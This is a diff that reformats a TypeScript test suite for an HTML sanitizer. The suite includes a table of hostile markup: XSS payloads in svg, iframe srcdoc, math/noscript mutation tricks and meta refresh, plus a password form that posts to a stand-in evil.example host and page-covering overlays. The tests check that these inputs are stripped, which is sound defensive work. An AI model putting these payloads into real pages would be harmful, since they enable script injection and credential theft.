@@ -8,11 +8,13 @@ function render(html: string): HTMLElement {
   return box
 }
 
-const COVERING = /position|z-index|inset|top|left|right|bottom|transform|opacity|pointer-events|display|visibility/
+const COVERING =
+  /position|z-index|inset|top|left|right|bottom|transform|opacity|pointer-events|display|visibility/
 
 /** Everything that could run code, send a request elsewhere or cover the page. */
 function expectInert(box: HTMLElement): void {
-  const forbidden = 'script, iframe, frame, frameset, object, embed, form, input, button, textarea, select, style, link, meta, base, svg, math, template, label, area, map'
+  const forbidden =
+    'script, iframe, frame, frameset, object, embed, form, input, button, textarea, select, style, link, meta, base, svg, math, template, label, area, map'
   expect(box.querySelectorAll(forbidden)).toHaveLength(0)
   for (const el of box.querySelectorAll('*')) {
     for (const attr of Array.from(el.attributes)) {
@@ -39,16 +41,31 @@ describe('sanitizeHtml with hostile markup', () => {
     ['a relative link into the app', '<a href="/pages/login/login">x</a>'],
     ['a script inside svg', '<svg><script>window.__pwned=true</script></svg>'],
     ['an svg handler', '<svg onload="window.__pwned=true"><circle r="5"/></svg>'],
-    ['svg animate into a link', '<svg><a><animate attributeName="href" to="javascript:alert(1)"/><text>x</text></a></svg>'],
+    [
+      'svg animate into a link',
+      '<svg><a><animate attributeName="href" to="javascript:alert(1)"/><text>x</text></a></svg>',
+    ],
     ['a frame', '<iframe src="javascript:parent.__pwned=true"></iframe>'],
     ['a frame with srcdoc', '<iframe srcdoc="<script>parent.__pwned=true</script>"></iframe>'],
     ['an object and an embed', '<object data="x.swf"></object><embed src="x.swf">'],
-    ['a form', '<form action="https://evil.example/steal"><input name="pwd"><button formaction="javascript:alert(1)">go</button></form>'],
+    [
+      'a form',
+      '<form action="https://evil.example/steal"><input name="pwd"><button formaction="javascript:alert(1)">go</button></form>',
+    ],
     ['a style element', '<p>x</p><style>body{display:none}.qv-page{visibility:hidden}</style>'],
-    ['a fixed overlay', '<div style="position:fixed;inset:0;z-index:99999;background:red" onclick="window.__pwned=true">遮罩</div>'],
-    ['an absolute overlay', '<div style="position:absolute;top:0;left:0;width:100vw;height:100vh;z-index:9">x</div>'],
+    [
+      'a fixed overlay',
+      '<div style="position:fixed;inset:0;z-index:99999;background:red" onclick="window.__pwned=true">遮罩</div>',
+    ],
+    [
+      'an absolute overlay',
+      '<div style="position:absolute;top:0;left:0;width:100vw;height:100vh;z-index:9">x</div>',
+    ],
     ['an escaped property name', '<div style="p\\osition:fixed;top:0">x</div>'],
-    ['a transform and opacity', '<p style="transform:translateY(-500px);opacity:0;pointer-events:none">x</p>'],
+    [
+      'a transform and opacity',
+      '<p style="transform:translateY(-500px);opacity:0;pointer-events:none">x</p>',
+    ],
     ['a background url', '<p style="background:url(javascript:alert(1)) red">x</p>'],
     ['an app class name', '<div class="van-overlay qv-page" id="app">x</div>'],
     ['a label for an app control', '<label for="app">x</label>'],
@@ -58,7 +75,10 @@ describe('sanitizeHtml with hostile markup', () => {
       '<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;/mglyph&gt;&lt;img&Tab;src=1&Tab;onerror=alert(1)&gt;">',
     ],
     ['the noscript mutation trick', '<noscript><p title="</noscript><img src=x onerror=alert(1)>">'],
-    ['a details toggle handler', '<details open ontoggle="window.__pwned=true"><summary>x</summary></details>'],
+    [
+      'a details toggle handler',
+      '<details open ontoggle="window.__pwned=true"><summary>x</summary></details>',
+    ],
     ['a meta refresh', '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">'],
     ['a base element', '<base href="https://evil.example/"><a href="https://a.example/">x</a>'],
     ['an image map', '<map name="m"><area href="javascript:alert(1)" shape="rect" coords="0,0,9,9"></map>'],
@@ -83,7 +103,10 @@ describe('sanitizeHtml keeps ordinary content', () => {
     expect(box.querySelector('td')?.textContent).toBe('格')
     expect(box.querySelector('img')?.getAttribute('src')).toBe('/static/images/a.png')
     const links = Array.from(box.querySelectorAll('a'))
-    expect(links.map((a) => a.getAttribute('href'))).toEqual(['https://example.com/x?a=1', 'http://example.com/'])
+    expect(links.map((a) => a.getAttribute('href'))).toEqual([
+      'https://example.com/x?a=1',
+      'http://example.com/',
+    ])
     expect(links.every((a) => a.getAttribute('rel') === 'noopener noreferrer')).toBe(true)
   })
 
@@ -94,7 +117,9 @@ describe('sanitizeHtml keeps ordinary content', () => {
   })
 
   it('keeps formatting styles and drops the covering ones from the same attribute', () => {
-    const p = render('<p style="color:red;position:fixed;font-size:16px;z-index:9;text-align:center">x</p>').querySelector('p')
+    const p = render(
+      '<p style="color:red;position:fixed;font-size:16px;z-index:9;text-align:center">x</p>',
+    ).querySelector('p')
     const style = p?.getAttribute('style') ?? ''
     expect(style).toContain('color: red')
     expect(style).toContain('font-size: 16px')
@@ -103,7 +128,9 @@ describe('sanitizeHtml keeps ordinary content', () => {
   })
 
   it('drops a style attribute with nothing allowed left', () => {
-    expect(render('<p style="position:fixed;z-index:1">x</p>').querySelector('p')?.hasAttribute('style')).toBe(false)
+    expect(
+      render('<p style="position:fixed;z-index:1">x</p>').querySelector('p')?.hasAttribute('style'),
+    ).toBe(false)
   })
 
   it.each([undefined, null, 42, {}])('answers "" for %s', (value) => {
